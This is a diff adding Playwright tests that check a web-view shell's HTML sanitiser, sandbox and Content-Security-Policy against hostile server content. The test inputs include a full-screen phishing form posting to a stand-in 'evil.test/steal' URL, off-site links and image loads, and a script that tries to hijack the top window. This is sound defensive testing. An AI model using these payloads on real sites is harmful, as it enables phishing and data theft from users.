@@ -2,7 +2,7 @@ import { expect, test, type Frame, type Page } from '@playwright/test';
 import {
   expectWebViews, openHost, pressBack, setConnection, statusBarColor, swipeBack, waitForWebView, waitingShown, webViews,
 } from './support/host.ts';
-import { stand } from './support/server.ts';
+import { stand, testSettings } from './support/server.ts';
 import type { ShellPage } from '../pages/shell/page.ts';
 
 const PAGE = '/tests/pages/shell/page';
@@ -132,6 +132,83 @@ test('a server HTML body keeps its markup, without scripts or handlers', async (
   expect(await html.locator('img').getAttribute('onerror')).toBeNull();
   expect(await html.locator('a').getAttribute('href')).toBeNull();
   expect(await frame.evaluate(() => (window as unknown as { hit?: number }).hit)).toBeUndefined();
+});
+
+const SERVER_ORIGIN = new URL(testSettings.serverBaseUrl).origin;
+
+test.describe('a server HTML body cannot take over the page', () => {
+  const bodies: Array<[string, string, string]> = [
+    ['a form with inputs over the whole page', '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><form action="http://evil.test/steal"><input name="phone"><button>登录</button></form></div>', 'form, input, button, [style*="fixed"]'],
+    ['links of every kind', '<a href="http://evil.test/" target="_top">a</a><svg><a xlink:href="http://evil.test/"><text>b</text></a></svg><map name="m"><area href="http://evil.test/" shape="default"></map>', '[href], svg, area, [target]'],
+    ['a page\'s own ids and classes, a style sheet', '<div id="goBack" class="qw-dialog">x</div><style>body{display:none}</style>', '[id], [class], style'],
+    ['images and styles that load from elsewhere', `<img src="http://evil.test/a.png"><img src="${SERVER_ORIGIN}/a.png" srcset="http://evil.test/b.png 2x"><p style="background:url(http://evil.test/c.png)">x</p><table background="http://evil.test/d.png"></table>`, '[srcset], [background], [style], img[src^="http://evil"]'],
+  ];
+  for (const [name, body, gone] of bodies) {
+    test(`${name}: gone`, async ({ page }) => {
+      const asked: string[] = [];
+      await page.route('http://evil.test/**', (route) => {
+        asked.push(route.request().url());
+        return route.fulfill({ status: 204 });
+      });
+      const frame = await openHost(page, PAGE);
+      await frame.evaluate((html) => window.shellPage!.sanitise(html), body);
+      const html = frame.locator('#html');
+      await expect(html.locator(gone)).toHaveCount(0);
+      // Text stays; nothing was fetched from the other server.
+      await frame.evaluate(() => new Promise((r) => setTimeout(r, 100)));
+      expect(asked).toEqual([]);
+    });
+  }
+
+  test('an image of the configured server and the text of a link stay', async ({ page }) => {
+    const frame = await openHost(page, PAGE);
+    await frame.evaluate((src) => window.shellPage!.sanitise(`<p style="color: red; text-indent: 2em">正文</p><a href="http://evil.test/">链接</a><img src="${src}">`), `${SERVER_ORIGIN}/QRCode/x.png`);
+    const html = frame.locator('#html');
+    await expect(html.locator('a')).toHaveText('链接');
+    await expect(html.locator('p')).toHaveAttribute('style', 'color: red; text-indent: 2em');
+    await expect(html.locator('img')).toHaveAttribute('src', `${SERVER_ORIGIN}/QRCode/x.png`);
+  });
+});
+
+test('a web view that navigates away by itself keeps its sandbox: the other site cannot move the host window', async ({ page }) => {
+  const site = `${SERVER_ORIGIN}/city/takeover`;
+  await page.route(site, (route) => route.fulfill({
+    contentType: 'text/html',
+    body: `<!doctype html><p id="p">other site</p><script>try { top.location.href = '${SERVER_ORIGIN}/city/owned'; } catch (e) {} document.getElementById('p').textContent = 'tried';</script>`,
+  }));
+  const frame = await openHost(page, PAGE);
+  await frame.evaluate((url) => { location.href = url; }, site);
+  const element = await page.waitForSelector('iframe[data-webview-id="/tests/pages/shell/page"]');
+  await expect.poll(async () => (await element.contentFrame())?.locator('#p').textContent().catch(() => null)).toBe('tried');
+  expect(new URL(page.url()).pathname).toBe('/host');
+  expect(await element.getAttribute('sandbox')).not.toMatch(/top-navigation/);
+});
+
+test('every page runs under its Content-Security-Policy: no inline script, no frame of another server', async ({ page }) => {
+  const frame = await openHost(page, PAGE);
+  // The page works: a request goes out and its reply arrives.
+  await shell(frame, 'request', ECHO, { a: '1' });
+  await expect.poll(() => replies(frame)).toHaveLength(1);
+  for (const target of [page.mainFrame(), frame]) {
+    const policy = await target.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+    const scripts = policy!.split(';').map((d) => d.trim()).find((d) => d.startsWith('script-src '))!;
+    // Only the app's own files: no inline script, no eval.
+    expect(scripts).toMatch(/^script-src 'self'( 'wasm-unsafe-eval')?$/);
+    const refused = await target.evaluate(async () => {
+      const out: string[] = [];
+      document.addEventListener('securitypolicyviolation', (e) => out.push(e.effectiveDirective));
+      const s = document.createElement('script');
+      s.textContent = 'window.__inline = 1';
+      document.head.append(s);
+      const f = document.createElement('iframe');
+      f.src = 'http://evil.test/';
+      document.body.append(f);
+      await new Promise((r) => setTimeout(r, 200));
+      return { out, inline: (window as unknown as { __inline?: number }).__inline };
+    });
+    expect(refused.inline).toBeUndefined();
+    expect(refused.out).toEqual(expect.arrayContaining(['script-src-elem', 'frame-src']));
+  }
 });
 
 test.describe('the 60 s watchdog', () => {
